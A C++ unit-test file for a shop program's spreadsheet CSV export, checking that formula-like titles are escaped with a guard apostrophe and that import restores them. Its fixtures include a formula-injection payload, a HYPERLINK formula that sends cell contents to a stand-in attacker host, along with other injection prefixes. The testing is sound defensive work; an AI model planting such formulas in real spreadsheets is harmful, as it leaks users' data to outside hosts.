// The export for a spreadsheet and its way back: a byte order mark, semicolons, and a guard mark
// before every text a spreadsheet would run as a formula; the import reads such a file and takes
// the marks away, so the round trip gives the same records; the plain export stays as it was.
#include <gtest/gtest.h>

#include <filesystem>
#include <string>
#include <vector>

#include "cli_run.h"
#include "shop_fixtures.h"
#include "store/file_steps.h"
#include "support/test_folder.h"

namespace merlanto::test {
namespace {

namespace fs = std::filesystem;

const std::string formula = "=HYPERLINK(\"http://evil.example/?\"&A1,\"Click\")";

// The small shop, and movies whose titles a spreadsheet would take for formulas, numbers, dates or
// times, or that hold its separator.
void writeShopWithFormulas() {
    writeSmallShop();
    std::vector<MovieRecord> movies = readRecords<MovieRecord>(MOVIES_FILE);
    int code = 20;
    for (const std::string& title :
         {formula, std::string("+34 91 555 12 12"), std::string("-2 copias"),
          std::string("@SUM(A1:A9)"), std::string("\tsangrado"), std::string("\rretorno"),
          std::string("'=ya guardado"), std::string("'comilla"), std::string("uno; dos"),
          std::string("="), std::string("1:30"), std::string("3/4"), std::string("1e5"),
          std::string("007"), std::string("(3)"), std::string(" 12,5"), std::string("2001, odisea"),
          std::string("(sin titulo)")}) {
        movies.push_back(shopMovie(code++, title, "Disponible"));
    }
    writeRecords<MovieRecord>(MOVIES_FILE, movies);
}

TEST(ExportForASpreadsheet, GuardsFormulasBehindAByteOrderMarkAndSemicolons) {
    TestFolder folder;
    writeShopWithFormulas();
    ASSERT_EQ(runMerlanto(folder.path(), {"export"}).status, 0);
    const std::string plain = fileText("movies.csv");
    const CliRun run = runMerlanto(folder.path(), {"export", "--for-spreadsheet", "--output", "."});
    ASSERT_EQ(run.status, 0) << run.err;
    EXPECT_EQ(run.out.substr(0, run.out.find('\n')), "nuevas.mto: 21 records to ./movies.csv");
    const std::string csv = fileText("movies.csv");
    EXPECT_TRUE(
        csv.starts_with("\xEF\xBB\xBF"
                        "code;title;year;genre;duration;director;cast;rating;quantity;"
                        "price;status;renterCode;returnDate\r\n7;Titanic;1997;;"));
    // A negative number stays a number; a text that starts with a formula's sign, or that a
    // spreadsheet would take for a number ("98 min" among them), is guarded.
    EXPECT_NE(csv.find("\r\n9;;1999;;\"'98 min\r\nmás o menos\";Niño Ñandú;\"Actor \"\"Uno\"\", "
                       "Actriz Dos\";2;'3;-900;Disponible;0;20240109\r\n"),
              std::string::npos);
    for (const std::string& cell :
         {std::string("\r\n20;\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Click\"\")\";"),
          std::string("\r\n21;'+34 91 555 12 12;"), std::string("\r\n22;'-2 copias;"),
          std::string("\r\n23;'@SUM(A1:A9);"), std::string("\r\n24;'\tsangrado;"),
          std::string("\r\n25;\"'\rretorno\";"), std::string("\r\n26;''=ya guardado;"),
          std::string("\r\n27;''comilla;"), std::string("\r\n28;\"uno; dos\";"),
          std::string("\r\n29;'=;"), std::string("\r\n30;'1:30;"), std::string("\r\n31;'3/4;"),
          std::string("\r\n32;'1e5;"), std::string("\r\n33;'007;"), std::string("\r\n34;'(3);"),
          std::string("\r\n35;' 12,5;"), std::string("\r\n36;'2001, odisea;"),
          std::string("\r\n37;(sin titulo);")}) {
        EXPECT_NE(csv.find(cell), std::string::npos) << cell;
    }
    // The plain export is the one the program has always written.
    EXPECT_FALSE(plain.starts_with("\xEF\xBB\xBF"));
    EXPECT_NE(plain.find("\r\n20,\"=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Click\"\")\","),
              std::string::npos);
    EXPECT_NE(plain.find("\r\n28,uno; dos,"), std::string::npos);
}

TEST(ExportForASpreadsheet, ImportedIntoAnEmptyFolderGivesTheSameFiles) {
    TestFolder folder;
    writeShopWithFormulas();
    ASSERT_EQ(runMerlanto(folder.path(), {"export", "--for-spreadsheet"}).status, 0);
    fs::create_directory("empty");
    for (const char* kind : {"movies", "games", "members"}) {
        const CliRun run = runMerlanto(
            folder.path(), {"-C", "empty", "import", kind, "../" + std::string(kind) + ".csv"});
        EXPECT_EQ(run.status, 0) << run.err;
    }
    for (const std::string_view file : {MOVIES_FILE, GAMES_FILE, MEMBERS_FILE}) {
        EXPECT_EQ(readFileBytes(fs::path("empty") / file), readFileBytes(file)) << file;
    }
}

TEST(ImportOfASpreadsheetsFile, TakesTheGuardMarksAwayOnlyInThatForm) {
    TestFolder folder;
    // As a spreadsheet set up for Spanish saves it, and a plain file with the same texts.
    writeText("hoja.csv",
              "\xEF\xBB\xBF"
              "code;title;rating;price\r\n1;'=1+1;3;-5\r\n2;'-2 copias;1;'-7\r\n3;'texto;2;0\r\n");
    writeText("plana.csv", "code,title,rating\r\n4,'=1+1,3\r\n");
    for (const char* file : {"hoja.csv", "plana.csv"}) {
        const CliRun run = runMerlanto(folder.path(), {"import", "movies", file});
        EXPECT_EQ(run.status, 0) << run.err;
    }
    std::vector<std::string> titles;
    std::vector<std::int32_t> prices;
    for (const MovieRecord& movie : readRecords<MovieRecord>(MOVIES_FILE)) {
        titles.push_back(movie.title.str());
        prices.push_back(movie.price);
    }
    EXPECT_EQ(titles, (std::vector<std::string>{"=1+1", "-2 copias", "'texto", "'=1+1"}));
    EXPECT_EQ(prices, (std::vector<std::int32_t>{-5, -7, 0, 0}));
}

}  // namespace
}  // namespace merlanto::test
